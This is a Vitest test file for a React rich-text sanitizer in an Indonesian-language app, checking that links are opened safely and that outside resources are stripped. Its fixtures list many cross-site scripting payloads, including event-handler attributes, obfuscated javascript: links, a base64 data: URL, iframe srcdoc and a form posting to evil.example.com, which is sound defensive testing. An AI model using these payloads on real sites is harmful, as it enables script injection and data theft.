import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { fireEvent, render, screen } from '@testing-library/react';
import RichText from './RichText';
import { richTextHtml } from './richText';

declare global {
  interface Window {
    pwned?: number;
  }
}

let opened: ReturnType<typeof vi.fn>;

beforeEach(() => {
  window.pwned = 0;
  window.kolvaniPlatformLog = [];
  opened = vi.fn(() => null);
  vi.stubGlobal('open', opened);
});

afterEach(() => {
  vi.unstubAllGlobals();
});

/** Renders the markup; what could run is judged by the markup that reached the page. */
function shown(text: string) {
  return render(<RichText text={text} />).container.querySelector('.rich-text');
}

describe('rich text against markup that tries to run', () => {
  it.each<[string, string, string]>([
    ['an image with onerror', 'Gambar <img src=x onerror="window.pwned=1"> rusak', 'Gambar  rusak'],
    ['an svg with onload', 'Awal<svg onload="window.pwned=1"><circle r="4"/></svg> akhir', 'Awal akhir'],
    ['a script element', 'Sebelum<script>window.pwned=1</script> sesudah', 'Sebelum sesudah'],
    ['a javascript: link', '<a href="javascript:window.pwned=1">Klik promo</a>', 'Klik promo'],
    ['a javascript: link with an encoded tab', '<a href="jAva&Tab;script:window.pwned=1">Klik promo</a>', 'Klik promo'],
    ['a javascript: link with entities', '<a href="&#106;avascript:window.pwned=1">Klik promo</a>', 'Klik promo'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Buka</a>', 'Buka'],
    ['an iframe with srcdoc', 'Isi<iframe srcdoc="<script>parent.pwned=1</script>"></iframe> lanjut', 'Isi lanjut'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example.com"><input name="p" value="x"><button>Kirim</button></form>Teks',
      'KirimTeks',
    ],
    ['a body with onload', '<body onload="window.pwned=1">Halo</body>', 'Halo'],
    ['a details element with ontoggle', '<details open ontoggle="window.pwned=1"><summary>Lihat</summary>Isi</details>', 'LihatIsi'],
    ['a style element', '<style>body{display:none}</style>Tetap terlihat', 'Tetap terlihat'],
    ['an object with data', '<object data="javascript:window.pwned=1"></object>Objek', 'Objek'],
  ])('%s: nothing runs and the text survives', (_case, markup, text) => {
    const box = shown(markup);
    expect(window.pwned).toBe(0);
    expect(box?.textContent).toBe(text);
    const html = box?.innerHTML ?? '';
    expect(html).not.toMatch(/<(script|iframe|form|input|svg|object|style)\b/i);
    expect(html).not.toMatch(/\son\w+=/i);
    expect(html).not.toMatch(/javascript:|data:text|srcdoc|action=/i);
    // what a browser would follow, with the whitespace it forgives taken out
    const addresses = [...(box?.querySelectorAll('[href], [src], [data]') ?? [])].flatMap((el) =>
      ['href', 'src', 'data'].map((name) => (el.getAttribute(name) ?? '').replace(/\s/g, '')).filter((v) => v !== ''),
    );
    for (const address of addresses) expect(address).not.toMatch(/^(javascript|data|vbscript):/i);
  });

  it('a link that asks for a new tab keeps no target and gets no opener', () => {
    const html = richTextHtml('<a href="https://www.example.com/promo" target="_blank">Promo</a>');
    expect(html).toBe('<a href="https://www.example.com/promo" rel="noopener noreferrer">Promo</a>');
  });

  it('keeps basic formatting', () => {
    expect(richTextHtml('<b>Tebal</b>, <i>miring</i>, <u>garis</u><ul><li>satu</li></ul>')).toBe(
      '<b>Tebal</b>, <i>miring</i>, <u>garis</u><ul><li>satu</li></ul>',
    );
  });
});

describe('rich text line feeds', () => {
  it.each<[string, string, string]>([
    ['two lines', 'Baris satu\nBaris dua', 'Baris satu<br>Baris dua'],
    ['Windows line ends', 'Satu\r\nDua\rTiga', 'Satu<br>Dua<br>Tiga'],
    ['an empty line between', 'Satu\n\nDua', 'Satu<br><br>Dua'],
    ['inside markup', '<b>Tebal\nlanjut</b>', '<b>Tebal<br>lanjut</b>'],
    [
      'inside a tag, where it is only a space',
      '<a\nhref="https://www.example.com">Tautan</a>',
      '<a href="https://www.example.com" rel="noopener noreferrer">Tautan</a>',
    ],
    ['already broken lines', 'Satu<br>Dua', 'Satu<br>Dua'],
  ])('%s', (_case, text, html) => {
    expect(richTextHtml(text)).toBe(html);
  });

  it.each([[''], [undefined], [null], [12]])('%j shows nothing', (text) => {
    const { container } = render(<RichText text={text} />);
    expect(container.querySelector('.rich-text')).toBeNull();
  });
});

describe('rich text links', () => {
  const markup =
    'Info di <a href="https://www.example.com/kolvani/promo">halaman promo</a>, ' +
    '<a href="mailto:admin@kolvani.id">email</a>, <a href="/home">di dalam</a>, <a href="ftp://files.example.com">berkas</a>.';

  it('a web link opens outside, without the app as referrer', () => {
    shown(markup);
    const link = screen.getByRole('link', { name: 'halaman promo' });
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(click);
    // the app itself never follows it
    expect(click.defaultPrevented).toBe(true);
    expect(opened).toHaveBeenCalledWith('https://www.example.com/kolvani/promo', '_blank', 'noopener,noreferrer');
  });

  it('a mail link goes to the phone', () => {
    const assign = vi.fn();
    vi.stubGlobal('location', { ...window.location, assign });
    shown(markup);
    fireEvent.click(screen.getByRole('link', { name: 'email' }));
    expect(assign).toHaveBeenCalledWith('mailto:admin@kolvani.id');
    expect(opened).not.toHaveBeenCalled();
  });

  it.each([['di dalam'], ['berkas']])('the link "%s" is followed nowhere', (name) => {
    shown(markup);
    const link = screen.getByText(name);
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    expect(opened).not.toHaveBeenCalled();
    expect(window.kolvaniPlatformLog?.map((c) => c.kind)).toEqual([]);
  });
});

describe('rich text that could draw over the screen or fetch from outside', () => {
  const own = new URL('/media/promo/1.svg', window.location.href).href;

  it.each<[string, string, string]>([
    [
      'a style attribute laid over the screen',
      '<p style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example.com/x)">Menang!</p>',
      '<p>Menang!</p>',
    ],
    ['a picture from another host', 'Lihat<img src="https://evil.example.com/track.gif?u=1"> ini', 'Lihat ini'],
    ['a picture with the host hidden behind a name', 'A<img src="https://localhost@evil.example.com/x.png">B', 'AB'],
    ['a protocol-relative picture', 'A<img src="//evil.example.com/x.png">B', 'AB'],
    [
      'a srcset beside an own src',
      `<img src="${own}" srcset="https://evil.example.com/x.png 2x" alt="Promo">`,
      `<img src="${own}" alt="Promo">`,
    ],
    ['a video poster from outside', '<video poster="https://evil.example.com/p.png"></video>Teks', '<video></video>Teks'],
    ['an own picture', `Logo <img src="${own}" alt="Logo">`, `Logo <img src="${own}" alt="Logo">`],
  ])('%s', (_case, markup, html) => {
    expect(richTextHtml(markup)).toBe(html);
  });
});
